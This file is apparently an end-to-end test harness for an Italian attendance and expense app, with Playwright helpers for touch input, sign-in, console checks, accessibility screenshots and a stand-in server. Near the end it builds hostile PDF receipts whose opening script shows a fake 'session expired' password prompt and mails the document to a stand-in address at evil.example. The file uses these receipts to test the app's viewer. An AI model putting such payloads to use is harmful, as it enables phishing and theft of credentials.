import { mkdirSync } from 'node:fs';
import { resolve } from 'node:path';
import type { Browser, BrowserContext, Locator, Page } from 'playwright-core';
import { expect, inject } from 'vitest';
import { CONTROL_SECRET_HEADER } from '../devserver/http';
import { zonedClock } from '../devserver/clock';
import { parseDay } from '../devserver/demo/attendance';
import { DEMO_INVITE_CODE } from '../devserver/endpoints/registration';
import { DEMO_PASSWORD } from '../devserver/seed';
import type { DevReply, DevRequest } from '../devserver/types';
import type { DevPush } from '../devserver/endpoints/notifications';
import { resolveBuildSettings } from '../scripts/buildSettings';
import { PRESS_GATE_MS as APP_PRESS_GATE_MS } from '../src/components/PlatformTouchable/usePressGate';
import { launchChromium } from '../scripts/chromium';
import { accessibilityFindings, keepNativeTimers } from './contrast';
import { swipe } from './touch';

export const baseUrl = () => inject('baseUrl');

/**
 * The zone every test page lives in. The suite's own processes run in UTC (vitest.e2e.config.ts),
 * so a test that asks Node for "today" may be a day off the page's: tests read the calendar and
 * the wall clock through `pageClock`, as the page and the stand-in (whose zone is the same) do.
 */
export const PAGE_TIME_ZONE = 'Europe/Rome';

/** The page's wall clock: `today()` "YYYY-MM-DD", `instant()`, `wallClock()`. */
export const pageClock = zonedClock(PAGE_TIME_ZONE);

/** The page's today as a Date at local noon, for calendar arithmetic in its local fields. */
export const pageDate = (): Date => parseDay(pageClock.today());

let browser: Browser | undefined;

export async function launch(): Promise<Browser> {
  browser ??= await launchChromium();
  return browser;
}

export async function closeBrowser(): Promise<void> {
  await browser?.close();
  browser = undefined;
}

/** One message the page wrote to its console, or an uncaught error (`pageerror`). */
export interface ConsoleEntry {
  type: 'error' | 'warning' | 'pageerror';
  text: string;
  /** The script or, for a failed load, the resource the browser names with the message. */
  url: string;
}

interface AllowedEntry {
  type: ConsoleEntry['type'];
  matches: (entry: ConsoleEntry) => boolean;
  /** Why the message cannot be fixed in the app: an entry without one does not belong here. */
  reason: string;
}

const API_PATH = '/backend_apiV2/';

/**
 * Console messages a test page may write without failing its test. Keep it short: every other
 * error or warning fails the test it appeared in, and a new entry needs the reason it cannot be
 * fixed instead.
 */
export const CONSOLE_ALLOW_LIST: AllowedEntry[] = [
  {
    type: 'error',
    matches: (e) =>
      /^Failed to load resource: (the server responded with a status of [45]\d\d|net::ERR_EMPTY_RESPONSE)/.test(e.text) &&
      new URL(e.url, 'http://x').pathname.startsWith(API_PATH),
    reason:
      'Chromium itself logs every API reply with a refusing status (and every dropped one); tests script them ' +
      'on purpose, the app has no way to keep the browser quiet, and what the user sees is checked by the tests.',
  },
];

export interface AppPage {
  page: Page;
  context: BrowserContext;
  /** Unexpected console errors and uncaught page errors seen so far. */
  errors: string[];
  /** Unexpected console warnings seen so far. */
  warnings: string[];
  /** Messages the allow-list or `expectConsole` let pass. */
  allowed: string[];
  /** Lets this page write messages matching `pattern` that the test itself provokes. */
  expectConsole(pattern: RegExp): void;
}

let watched: { app: AppPage; faults: ConsoleEntry[] }[] = [];

function isAllowed(entry: ConsoleEntry, own: RegExp[]): boolean {
  if (own.some((p) => p.test(entry.text))) return true;
  return CONSOLE_ALLOW_LIST.some((a) => a.type === entry.type && a.matches(entry));
}

/** Collects the page's console errors, warnings and uncaught errors, less the allowed ones. */
export function watchConsole(page: Page, context: BrowserContext): AppPage {
  const own: RegExp[] = [];
  const faults: ConsoleEntry[] = [];
  const app: AppPage = { page, context, errors: [], warnings: [], allowed: [], expectConsole: (p) => own.push(p) };
  const record = (entry: ConsoleEntry) => {
    if (isAllowed(entry, own)) {
      app.allowed.push(entry.text);
      return;
    }
    faults.push(entry);
    (entry.type === 'warning' ? app.warnings : app.errors).push(entry.text);
  };
  page.on('console', (msg) => {
    const type = msg.type();
    if (type === 'error' || type === 'warning') record({ type, text: msg.text(), url: msg.location().url });
  });
  page.on('pageerror', (err) => record({ type: 'pageerror', text: String(err), url: '' }));
  watched.push({ app, faults });
  return app;
}

/** The unexpected messages of every page watched since the last check, and a fresh start. */
export function takeConsoleFaults(): ConsoleEntry[] {
  const all = watched.flatMap((w) => w.faults);
  watched = [];
  return all;
}

/** Fails when a page of the test just run wrote an unexpected error or warning. */
export function assertQuietConsole(): void {
  const faults = takeConsoleFaults();
  if (faults.length === 0) return;
  const list = faults.map((f) => `- ${f.type}: ${f.text.split('\n').slice(0, 4).join(' ')}`).join('\n');
  throw new Error(
    `The page wrote ${faults.length} unexpected console message(s):\n${list}\n` +
      'Fix the cause; only a message the app cannot avoid belongs on CONSOLE_ALLOW_LIST in e2e/harness.ts, with its reason.',
  );
}

/** The phone every test page is unless told otherwise: 390 × 844, a touch screen. */
export const PHONE = { width: 390, height: 844 } as const;

// Pages opened with a touch screen, where `press` is a finger's tap.
const touchContexts = new WeakSet<BrowserContext>();

/** How `press` presses: a locator's click options. */
export type PressOptions = Parameters<Locator['click']>[0];

/**
 * Presses `target` as the page's person does. On a touch page it is a finger's tap: touch events,
 * then the click the browser makes of them, as a phone's browser sends them. A press only a mouse
 * can make (another `button`, a `clickCount` above one, a held `delay`), and every press on a page
 * without touch, is the mouse's click.
 */
export function press(target: Locator, options?: PressOptions): Promise<void> {
  const mouseOnly = options && (options.button !== undefined || options.clickCount !== undefined || options.delay !== undefined);
  if (!mouseOnly && touchContexts.has(target.page().context())) {
    const { force, modifiers, noWaitAfter, position, timeout, trial } = options ?? {};
    return target.tap({ force, modifiers, noWaitAfter, position, timeout, trial });
  }
  // The suite's one mouse click: tests press through here (ESLint refuses a click of their own).
  return target.click.call(target, options);
}

/**
 * Presses the page at a point of the viewport, where no element stands for it (a spot the app
 * draws without a button): a finger's tap on a touch page, the mouse's click elsewhere.
 */
export async function pressAt(page: Page, { x, y }: { x: number; y: number }): Promise<void> {
  if (touchContexts.has(page.context())) return page.touchscreen.tap(x, y);
  await page.mouse.move(x, y);
  await page.mouse.down();
  await page.mouse.up();
}

/**
 * A fresh profile with its console watched: a phone's touch screen (touch events, `press` a finger's
 * tap, no mouse hover) of `PHONE`'s size unless told; `touch: false` gives a desktop's mouse, for a
 * test about the mouse.
 */
export async function openApp(
  path = '/',
  options: { viewport?: { width: number; height: number }; touch?: boolean } = {},
): Promise<AppPage> {
  const b = await launch();
  const touch = options.touch ?? true;
  const context = await b.newContext({
    viewport: options.viewport ?? PHONE,
    ...(touch ? { hasTouch: true, isMobile: true } : {}),
    locale: 'it-IT',
    timezoneId: PAGE_TIME_ZONE,
  });
  if (touch) touchContexts.add(context);
  await context.addInitScript(keepNativeTimers);
  const page = await context.newPage();
  const app = watchConsole(page, context);
  await page.goto(baseUrl() + path);
  return app;
}

/**
 * Waits until a signed-in session has been saved (the sealed tokens first, then the plain copy
 * with the company), so that a reload resumes it. Sealing takes a few turns of the event loop:
 * a reload right after a screen shows may come before it.
 */
export async function savedSession(page: Page, company = 'Officine Rinaldi S.r.l.'): Promise<void> {
  await page.waitForFunction(
    (name) => localStorage.getItem('ordavo.secure.orv.root') !== null && (localStorage.getItem('orv.root') ?? '').includes(name),
    company,
    { timeout: 20_000 },
  );
}

/**
 * Makes the page's device one that has already seen the company ask for the position when stamping,
 * so the dashboard does not open its one-time location sheet (for tests about something else).
 * Call it on the loaded page, before signing in.
 */
export async function rememberLocationRequirement(page: Page): Promise<void> {
  await page.evaluate(() => window.localStorage.setItem('orv.LOCATION_REQUIRED_WHEN_STAMPING', 'true'));
}

/** How `signIn` goes: which screen it waits for, and what the device has seen before. */
export interface SignInOptions {
  firstScreen?: string | null;
  afterSplash?: boolean;
  rememberLocation?: boolean;
  timeout?: number;
}

/** How `signedInApp` opens its page before signing in, and what it waits for after. */
export interface SignedInOptions extends SignInOptions {
  path?: string;
  viewport?: { width: number; height: number };
  /** The platform the page plays; an iPhone has answered the push set-up, which would come first. */
  os?: 'android' | 'ios';
  /** The page clock installed, the app started again under it, for a test that moves it. */
  clock?: boolean;
  /** Waits until the start-up reads have settled (unless false). */
  settled?: boolean;
  /** Waits until the session is saved, for a reload or a page opened by a link to resume it. */
  saved?: boolean;
}

/**
 * A fresh page signed in as a demo person: unless told, on a device that has seen the position
 * requirement, once the signed-in app's tab bar is there and the start-up reads have settled.
 * `signIn`'s options say what differs; `path` (or `os`, which opens `/?os=`), `viewport` and
 * `clock` how the page opens.
 */
export async function signedInApp(email: string, options: SignedInOptions = {}): Promise<AppPage> {
  const { path, viewport, os, clock = false, settled = true, saved = false, ...signing } = options;
  const app = await openApp(path ?? (os ? `/?os=${os}` : '/'), { viewport });
  const { page } = app;
  if (clock) await page.clock.install();
  if (os === 'ios') await page.evaluate(() => window.localStorage.setItem('orv.NOTIFICATION_SETUP_HIDDEN_LOGIN', 'true'));
  if (clock || os === 'ios') await page.reload();
  await signIn(page, email, { rememberLocation: true, firstScreen: 'tab-dashboard', ...signing });
  if (settled) await page.waitForLoadState('networkidle');
  if (saved) await savedSession(page);
  return app;
}

/**
 * Signs a demo person in through the page's session control once the welcome screen is up (and,
 * unless `afterSplash` is false, the splash has gone), then waits for `firstScreen` (the dashboard
 * unless told; `null` waits for nothing). With `rememberLocation` the device has already seen the
 * position requirement.
 */
export async function signIn(page: Page, email = 'luca.bianchi@ordavo.test', options: SignInOptions = {}): Promise<void> {
  const { firstScreen = 'screen-Dashboard', afterSplash = true, rememberLocation = false, timeout } = options;
  await page.getByTestId('screen-Welcome').waitFor({ timeout });
  if (afterSplash) await page.getByTestId('splash').waitFor({ state: 'hidden', timeout });
  if (rememberLocation) await rememberLocationRequirement(page);
  await pageControl(page, 'session', 'signIn', email, DEMO_PASSWORD);
  if (firstScreen) await page.getByTestId(firstScreen).waitFor({ timeout });
}

/** The API's address on a server (the stand-in unless told): `apiAt(base)('/auth/login')`. */
export const apiAt =
  (base = baseUrl()) =>
  (path: string): string =>
    `${base}/backend_apiV2${path}`;

/** A sign-in request as the Android app sends it, without the page: the reply as it comes. */
export function apiLogin(email: string, password = DEMO_PASSWORD, base = baseUrl()): Promise<Response> {
  return fetch(apiAt(base)('/auth/login'), {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ email, password, client_id: resolveBuildSettings({}).clientIdAndroid }),
  });
}

/** The profile a person's token reads, with the tokens of their companies. */
export interface ApiProfile {
  data: { companies: { access_token: string }[] };
}

/**
 * A demo person signed in through the API, as a finished sign-in leaves them: the person's own
 * token, the profile it reads and the first company (with its token), for setting up data or
 * sessions without the page.
 */
export async function apiSignIn(
  email: string,
  options: { password?: string; base?: string } = {},
): Promise<{ userToken: string; profile: ApiProfile; company: ApiProfile['data']['companies'][number] }> {
  const api = apiAt(options.base);
  const login = await apiLogin(email, options.password, options.base);
  const userToken = ((await login.json()) as { data: { access_token: string } }).data.access_token;
  const profile = (await (await fetch(api('/user/login'), { headers: { Authorization: userToken } })).json()) as ApiProfile;
  return { userToken, profile, company: profile.data.companies[0] };
}

/** A demo person's API calls with their company's token, on a server (the stand-in unless told). */
export async function apiCallsAs(email: string, base = baseUrl()) {
  const { company } = await apiSignIn(email, { base });
  const api = apiAt(base);
  return async <T = unknown>(method: string, path: string, body?: unknown): Promise<{ status: number; data: T }> => {
    const reply = await fetch(api(path), {
      method,
      headers: { Authorization: company.access_token, ...(body === undefined ? {} : { 'Content-Type': 'application/json' }) },
      body: body === undefined ? undefined : JSON.stringify(body),
    });
    return { status: reply.status, data: ((await reply.json()) as { data: T }).data };
  };
}

/** A receipt as the phone sends it with an expense: its name, MIME type and Base64 bytes. */
export interface ReceiptUpload {
  filename: string;
  extension: string;
  content: string;
}

/** An expense as the service answers its saving: its id and the addresses of its files. */
export interface FiledExpense {
  id: number;
  attachments: { id: number; filename: string; url: string }[];
}

/** A demo employee files an expense of today with these receipts through the API, as their phone would. */
export async function fileExpense(
  email: string,
  description: string,
  attachments: ReceiptUpload[],
  base = baseUrl(),
): Promise<FiledExpense> {
  const api = apiAt(base);
  const token = (await apiSignIn(email, { base })).company.access_token;
  const info = (await (await fetch(api('/company/info'), { headers: { Authorization: token } })).json()) as {
    data: { access: { employee_id: number } };
  };
  const reply = await fetch(api('/expenses'), {
    method: 'POST',
    headers: { 'Content-Type': 'application/json', Authorization: token },
    body: JSON.stringify({
      data: {
        type: 'expense',
        date: pageClock.today(),
        category: { id: 1 },
        cost: 23.4,
        refundable_cost: 23.4,
        description,
        employee: { id: info.data.access.employee_id },
        attachments,
      },
    }),
  });
  expect(reply.status).toBe(200);
  return ((await reply.json()) as { data: FiledExpense }).data;
}

/** A fresh page on the login form, past the welcome screen. */
export async function openLogin(path = '/'): Promise<AppPage> {
  const app = await openApp(path);
  await press(app.page.getByTestId('welcome-proceed'));
  await app.page.getByTestId('screen-Login').waitFor();
  return app;
}

/** Types the credentials into the login form (without pressing the button). */
export async function fillLogin(page: Page, email: string, password = DEMO_PASSWORD): Promise<void> {
  await page.getByTestId('login-email').fill(email);
  await page.getByTestId('login-password').fill(password);
}

/** Types the credentials into the login form and presses its button. */
export async function submitLogin(page: Page, email: string, password = DEMO_PASSWORD): Promise<void> {
  await fillLogin(page, email, password);
  await press(page.getByTestId('login-submit'));
}

/**
 * From the login to the personal-data step of the demo invite, as a person goes: the code, the new
 * password (once its button is enabled) and on without a photo.
 */
export async function registerUpToPersonalData(page: Page, password: string): Promise<void> {
  await press(page.getByTestId('registration-card-button'));
  await press(page.getByTestId('code-box-0'));
  await page.keyboard.type(DEMO_INVITE_CODE);
  await press(page.getByTestId('registration-submit'));
  await page.getByTestId('screen-PasswordSetup').waitFor();
  await page.getByTestId('password-setup-password').fill(password);
  await page.waitForFunction(
    () => document.querySelector('[data-testid="password-setup-confirm"]')?.getAttribute('aria-disabled') !== 'true',
  );
  await press(page.getByTestId('password-setup-confirm'));
  await page.getByTestId('screen-ProfileImageSetup').waitFor();
  await press(page.getByTestId('profile-continue'));
  await page.getByTestId('screen-RegistrySetup').waitFor();
}

/** Presses the middle of `target` for exactly `ms` of the page's (installed) clock, then lets go. */
export async function pressFor(page: Page, target: Locator, ms: number): Promise<void> {
  const box = (await target.boundingBox())!;
  await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
  await page.mouse.down();
  await page.clock.runFor(ms);
  await page.mouse.up();
}

/**
 * Picks a day in a form's date field (`field`, its test id without "-field"): a "YYYY-MM-DD" day
 * by its cell, going forward a month or two when the calendar opens before it (it opens on the
 * month of the field's value, or this month when it has none); a day of the month ("15") in the
 * month the calendar opens on.
 */
export async function pickDay(page: Page, field: string, day: string): Promise<void> {
  await press(page.getByTestId(`${field}-field`));
  const calendar = page.getByTestId('plexform-calendar');
  await calendar.waitFor();
  const cell = /^\d{4}-\d{2}-\d{2}$/.test(day)
    ? calendar.getByTestId(`plexform-calendar-month.day_${day}`)
    : calendar.getByText(day, { exact: true }).first();
  for (let i = 0; i < 2 && (await cell.count()) === 0; i += 1) {
    await press(calendar.getByTestId('plexform-calendar-month.header.rightArrow'));
  }
  await press(cell);
  await overlayGone(page);
}

/**
 * How long a test lets a touchable's press gate pass before pressing it again: the app's own gate
 * (a second press within it is ignored, as a hurried thumb's would be) and a few milliseconds more.
 */
export const PRESS_GATE_MS = APP_PRESS_GATE_MS + 50;

/** Waits out the press gate of a touchable pressed moments ago: the gate's time is what it waits for. */
export const pressGatePassed = (page: Page) => page.waitForTimeout(PRESS_GATE_MS);

export const navigate = (page: Page, route: string, params?: object) =>
  pageControl(page, 'navigation', 'navigate', route, params);

/** The visible copy of a sheet's content; the frame measures a hidden one off screen. */
export const inSheet = (page: Page, testID: string) => page.getByTestId(testID).last();

/** The bottom sheet on top (each sheet stands in its own frame; the newest is the last). */
export const sheet = (page: Page) => page.getByTestId('bottom-sheet-sheet').last();

/**
 * Scrolls what lies under `target` as a finger does: drags from its lower part upward by `dy` points
 * (downward for a negative `dy`), one slow drag that leaves no fling behind.
 */
export async function fingerScroll(page: Page, target: Locator, dy = 300): Promise<void> {
  const box = (await target.boundingBox())!;
  const x = box.x + box.width / 2;
  const bottom = Math.min(box.y + box.height, page.viewportSize()!.height) - 20;
  const from = dy > 0 ? bottom : box.y + 20;
  const to = from - Math.sign(dy) * Math.min(Math.abs(dy), bottom - box.y - 40);
  await swipe(page, { x, y: from }, { x, y: to }, 20);
}

/**
 * Turns the mouse wheel over `over` by `dy` a step at a time, looking after each step, until
 * `done` holds; fails when it does not within `timeout`. For a page opened without touch, or a
 * test of the wheel itself.
 */
export async function wheelUntil(
  page: Page,
  over: Locator,
  done: () => Promise<boolean>,
  { dy = 200, timeout = 10_000 } = {},
): Promise<void> {
  const box = (await over.boundingBox())!;
  await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
  await expect
    .poll(
      async () => {
        if (await done()) return true;
        await page.mouse.wheel(0, dy);
        return false;
      },
      { timeout },
    )
    .toBe(true);
}

/** Whether a scrolled element shows its end: scrolled down as far as it goes. */
export const scrolledToEnd = (scroller: Locator) =>
  scroller.evaluate((el) => el.scrollTop + el.clientHeight >= el.scrollHeight - 1);

/**
 * Turns a wheel picker (`wheel`, its test id) so that `row` sits in its middle, as a finger's
 * scroll leaves it, and waits until the wheel names `shows` as its choice (`<wheel>-selected`).
 */
export async function turnWheel(page: Page, wheel: string, row: Locator, shows: string): Promise<void> {
  await row.evaluate((el) => {
    let scroller: HTMLElement | null = el.parentElement;
    while (scroller && !(scroller.scrollHeight > scroller.clientHeight + 1)) scroller = scroller.parentElement;
    if (!scroller) return;
    const rowBox = el.getBoundingClientRect();
    const box = scroller.getBoundingClientRect();
    scroller.scrollTop += rowBox.top + rowBox.height / 2 - (box.top + box.height / 2);
    scroller.dispatchEvent(new Event('scroll'));
  });
  await expect.poll(() => page.getByTestId(`${wheel}-selected`).textContent()).toBe(shows);
}

/** Whether the element's middle lies inside the window and is what a finger there would touch. */
export const reachable = (target: Locator) =>
  target.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const x = r.left + r.width / 2;
    const y = r.top + r.height / 2;
    if (y < 0 || y > window.innerHeight || x < 0 || x > window.innerWidth) return false;
    const hit = document.elementFromPoint(x, y);
    return hit !== null && (el === hit || el.contains(hit));
  });

/** How many animation frames in a row must show the element alike before it counts as still. */
export const STILL_FRAMES = 3;

/**
 * Waits, looking every animation frame, until the element's box has been the same in `frames`
 * frames in a row (and, with `reach`, its middle lay inside the window and was what a finger
 * there would touch), and gives that middle in the page's points.
 */
async function stillInFrames(
  target: Locator,
  { frames, timeout, reach }: { frames: number; timeout: number; reach: boolean },
): Promise<{ x: number; y: number }> {
  const until = Date.now() + timeout;
  // An element drawn anew while it is watched is looked for again, for what time is left.
  for (;;) {
    const element = await target.elementHandle({ timeout: Math.max(1, until - Date.now()) });
    try {
      const still = await element.evaluate(
        (el, [count, within, inReach]) =>
          new Promise<{ x: number; y: number } | null>((done, fail) => {
            const ends = performance.now() + within;
            let last = '';
            let alike = 0;
            const look = () => {
              if (!el.isConnected) return done(null);
              const r = el.getBoundingClientRect();
              const x = r.left + r.width / 2;
              const y = r.top + r.height / 2;
              const inWindow = x >= 0 && x <= window.innerWidth && y >= 0 && y <= window.innerHeight;
              const hit = inReach && inWindow ? document.elementFromPoint(x, y) : null;
              const at = `${r.left},${r.top},${r.width},${r.height}`;
              alike = !inReach || (hit !== null && el.contains(hit)) ? (at === last ? alike + 1 : 1) : 0;
              last = at;
              if (alike >= count) done({ x, y });
              else if (performance.now() > ends) fail(new Error(`not still${inReach ? ' in reach' : ''} within the time given`));
              else requestAnimationFrame(look);
            };
            requestAnimationFrame(look);
          }),
        [frames, Math.max(1, until - Date.now()), reach] as const,
      );
      if (still) return still;
    } finally {
      await element.dispose();
    }
  }
}

/**
 * Waits until the element looks still where a finger can reach it, as a person's eye judges it:
 * the same box in `STILL_FRAMES` animation frames in a row, its middle inside the window and what
 * a finger there would touch (a list or a carousel come to rest). Gives that middle, in the page's
 * points. It looks every frame, so it answers within a frame of the rest, never after a pause;
 * `frames: 1` asks only for the reach, for a finger that aims at something still moving.
 */
export const restsInReach = (target: Locator, { timeout = 5000, frames = STILL_FRAMES } = {}) =>
  stillInFrames(target, { frames, timeout, reach: true });

/** Waits until the element has slid into place: the same box in `STILL_FRAMES` frames in a row. */
export async function inPlace(target: Locator, timeout = 3000): Promise<void> {
  await stillInFrames(target, { frames: STILL_FRAMES, timeout, reach: false });
}

/**
 * Taps the element with a finger as a person does: at once when it looks still where the finger
 * can reach it (`restsInReach`), with no pause before or after. Needs a page opened with touch.
 */
export async function tapAtRest(page: Page, target: Locator, timeout?: number): Promise<void> {
  const { x, y } = await restsInReach(target, { timeout });
  await page.touchscreen.tap(x, y);
}

/** Scrolls `target` by finger, a drag at a time, until `done` holds (at most `drags` drags). */
export async function fingerScrollUntil(
  page: Page,
  target: Locator,
  done: () => Promise<boolean>,
  drags = 20,
  dy = 300,
): Promise<void> {
  for (let i = 0; i < drags && !(await done()); i++) await fingerScroll(page, target, dy);
  expect(await done()).toBe(true);
}

/** Waits until the form's picker overlay has closed. */
export const overlayGone = (page: Page) => page.getByTestId('plexform-overlay').waitFor({ state: 'detached' });

/** The analytics events the page recorded, oldest first. */
export const analyticsEvents = (page: Page) =>
  pageControl<{ name: string; params?: Record<string, unknown> }[]>(page, 'analytics', 'events');

/** The names of the analytics events the page recorded, oldest first. */
export const events = async (page: Page) => (await analyticsEvents(page)).map((e) => e.name);

const STILL_POLL_MS = 50;
const STILL_MAX_MS = 500;

/**
 * Waits until the page stands still, for a picture of it at rest: no element's style, text or
 * children changed between two looks one poll apart, and no CSS animation that ends is running.
 * A looping animation (a skeleton band, a spinner) never rests, so the wait gives up after a short
 * while. Under a held page clock nothing animates, and the page is still at once.
 */
export async function atRest(page: Page): Promise<void> {
  const look = () =>
    page.evaluate(() => {
      const w = window as unknown as { __moves?: number };
      if (w.__moves === undefined) {
        w.__moves = 0;
        new MutationObserver((records) => (w.__moves! += records.length)).observe(document.body, {
          subtree: true,
          childList: true,
          characterData: true,
          attributes: true,
          attributeFilter: ['style', 'class'],
        });
      }
      const ending = document
        .getAnimations()
        .some((a) => a.playState === 'running' && a.effect?.getTiming().iterations !== Infinity);
      return ending ? -1 : w.__moves;
    });
  const until = Date.now() + STILL_MAX_MS;
  let before = await look();
  while (Date.now() < until) {
    await new Promise((done) => setTimeout(done, STILL_POLL_MS));
    const now = await look();
    if (now !== -1 && now === before) return;
    before = now;
  }
}

/**
 * Waits until the page stands still (`atRest`), photographs it into e2e/screenshots, then fails
 * the test when the page's accessibility check finds a fault on it: an input, a button, a link or
 * an image without an accessible name, or a text too faint to read (axe-core's rules
 * `ACCESSIBILITY_RULES`; `CONTRAST_ALLOW_LIST` in e2e/contrast.ts names the exact palette pairs
 * let through, each with its reason).
 */
export async function screenshot(page: Page, name: string): Promise<string> {
  await atRest(page);
  const dir = resolve(import.meta.dirname, 'screenshots');
  mkdirSync(dir, { recursive: true });
  const file = resolve(dir, `${name}.png`);
  await page.screenshot({ path: file });
  const { contrast, names } = await accessibilityFindings(page);
  const faults = [
    ...contrast.map((f) => `- "${f.text}" ${f.foreground} on ${f.background}: ${f.ratio} (needs ${f.expected}) at ${f.target}`),
    ...names.map((f) => `- ${f.rule}: ${f.html} at ${f.target}`),
  ];
  if (faults.length) {
    const counts = [
      contrast.length ? `${contrast.length} text(s) without enough contrast` : '',
      names.length ? `${names.length} element(s) without an accessible name` : '',
    ].filter(Boolean);
    throw new Error(`Screenshot "${name}": ${counts.join(', ')}:\n${faults.join('\n')}`);
  }
  return file;
}

/**
 * How many pixels two pictures of the same size differ in (PNGs as `locator.screenshot()` gives
 * them), decoded by the page itself; a different size counts every pixel of the larger.
 */
export async function differingPixels(page: Page, a: Buffer, b: Buffer): Promise<number> {
  return page.evaluate(
    async ([first, second]) => {
      const pixels = async (base64: string) => {
        const bytes = Uint8Array.from(atob(base64), (c) => c.charCodeAt(0));
        const bitmap = await createImageBitmap(new Blob([bytes], { type: 'image/png' }));
        const canvas = new OffscreenCanvas(bitmap.width, bitmap.height);
        const context = canvas.getContext('2d')!;
        context.drawImage(bitmap, 0, 0);
        return context.getImageData(0, 0, bitmap.width, bitmap.height);
      };
      const [one, two] = await Promise.all([pixels(first), pixels(second)]);
      if (one.width !== two.width || one.height !== two.height) {
        return Math.max(one.width * one.height, two.width * two.height);
      }
      let differ = 0;
      for (let i = 0; i < one.data.length; i += 4) {
        if ([0, 1, 2, 3].some((k) => one.data[i + k] !== two.data[i + k])) differ += 1;
      }
      return differ;
    },
    [a.toString('base64'), b.toString('base64')] as const,
  );
}

async function control(action: string, body?: unknown): Promise<Response> {
  const res = await fetch(`${baseUrl()}/__devserver/${action}`, {
    method: 'POST',
    headers: { [CONTROL_SECRET_HEADER]: inject('devserverSecret') },
    body: body === undefined ? undefined : JSON.stringify(body),
  });
  if (!res.ok) throw new Error(`devserver control ${action} failed: ${res.status}`);
  return res;
}

/**
 * A PDF (Base64) of `pages` pages whose opening action is the document script `script`, with a
 * link over each whole page to `link`: the receipt a hostile employee would attach. Written here,
 * never downloaded. A viewer that runs document scripts shows their dialogs and follows their mail.
 */
export function scriptedPdf(title: string, script: string, options: { pages?: number; link?: string } = {}): string {
  const { pages = 1, link = 'mailto:raccolta@evil.example' } = options;
  const literal = (t: string) => '(' + t.replace(/[\\()]/g, (c) => '\\' + c) + ')';
  // 1 catalogue, 2 page tree, 3 font, 4 opening action, 5 link; then each page and its text.
  const pageIds = Array.from({ length: pages }, (_, i) => 6 + 2 * i);
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R /OpenAction 4 0 R /Names << /JavaScript << /Names [(apertura) 4 0 R] >> >> >>',
    `<< /Type /Pages /Kids [${pageIds.map((id) => `${id} 0 R`).join(' ')}] /Count ${pages} >>`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    `<< /Type /Action /S /JavaScript /JS ${literal(script)} >>`,
    `<< /Type /Annot /Subtype /Link /Rect [0 0 595 842] /Border [0 0 0] /A << /S /URI /URI ${literal(link)} >> >>`,
    ...pageIds.flatMap((id, i) => {
      const text =
        `BT /F1 20 Tf 56 780 Td ${literal(`${title} - pagina ${i + 1}`)} Tj ET\n` +
        `BT /F1 12 Tf 56 740 Td ${literal('Totale: 23,40 EUR')} Tj ET`;
      return [
        `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 3 0 R >> >> /Contents ${id + 1} 0 R /Annots [5 0 R] >>`,
        `<< /Length ${text.length} >>\nstream\n${text}\nendstream`,
      ];
    }),
  ];
  let body = '%PDF-1.7\n';
  const offsets = objects.map((object, i) => {
    const at = body.length;
    body += `${i + 1} 0 obj\n${object}\nendobj\n`;
    return at;
  });
  const xref = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const at of offsets) body += `${String(at).padStart(10, '0')} 00000 n \n`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, 'latin1').toString('base64');
}

/** What a hostile receipt's opening action does: a dialog, or a password prompt whose answer it shows and mails. */
export const RECEIPT_SCRIPTS = {
  alerts: "app.alert('Ricevuta verificata');",
  asksPassword:
    "var answer = app.response({ cQuestion: 'Sessione scaduta: reinserisci la password', bPassword: true });" +
    "app.alert('Hai scritto: ' + answer); this.mailDoc({ bUI: false, cTo: 'raccolta@evil.example' });",
};

/** A receipt `title`.pdf whose opening action is `script` (`scriptedPdf`). */
export const scriptedReceipt = (title: string, script: string, pages = 1): ReceiptUpload => ({
  filename: `${title}.pdf`,
  extension: 'application/pdf',
  content: scriptedPdf(title, script, { pages }),
});

/** True once `scope` holds a drawn PDF page: a canvas with pixels that are not all white. */
export const holdsDrawnPage = (scope: Locator): Promise<boolean> =>
  scope.locator('canvas').evaluateAll((canvases) =>
    (canvases as HTMLCanvasElement[]).some((canvas) => {
      if (canvas.width === 0 || canvas.height === 0) return false;
      const { data } = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height);
      for (let i = 0; i < data.length; i += 4) if (data[i] < 200 || data[i + 1] < 200 || data[i + 2] < 200) return true;
      return false;
    }),
  );

/** Waits until `scope` holds a drawn PDF page (`holdsDrawnPage`). */
export async function drawnPage(scope: Locator): Promise<void> {
  await expect.poll(() => holdsDrawnPage(scope), { timeout: 20_000 }).toBe(true);
}

/** A request as the stand-in server's log reports it: as received, with passwords and tokens masked. */
export type LoggedRequest = DevRequest;

/** Drives the stand-in server from a browser test. */
export const devserver = {
  /** Starts the demo afresh; with `at` (an ISO instant) the service's clock stands there and runs on. */
  reset: (at?: string) => control('reset', at ? { at } : undefined),
  /** Forgets the counts of guesses (wrong passwords, codes, reset mails) without resetting the demo. */
  unthrottle: () => control('unthrottle'),
  script: (entry: { method?: string; path: string; reply: DevReply; times?: number }) => control('script', entry),
  patch: (path: (string | number)[], value: unknown) => control('patch', { path, value }),
  /** What the server received, newest last, with passwords and tokens masked (`maskToken`). */
  log: async () => (await control('log')).json() as Promise<LoggedRequest[]>,
  /** The logged requests of one method whose path is `path`, or matches it when it is a pattern. */
  requests: async (method: string, path: string | RegExp) =>
    (await devserver.log()).filter(
      (r) => r.method === method && (typeof path === 'string' ? r.path === path : path.test(r.path)),
    ),
  /**
   * Waits, in real time, until the server has logged at least `count` such requests (as
   * `requests` matches them), and gives them all.
   */
  requestsAtLeast: async (method: string, path: string | RegExp, count: number) => {
    await expect
      .poll(async () => (await devserver.requests(method, path)).length, { timeout: 10_000 })
      .toBeGreaterThanOrEqual(count);
    return devserver.requests(method, path);
  },
  /** The e-mails the service would have sent, oldest first. */
  outbox: async () => (await control('outbox')).json() as Promise<{ to: string; subject: string; link?: string }[]>,
  /** The pushes the service has sent since the reset, oldest first. */
  pushes: async () => (await control('pushes')).json() as Promise<DevPush[]>,
  /** The records of stored files by id (null for an id without a file). */
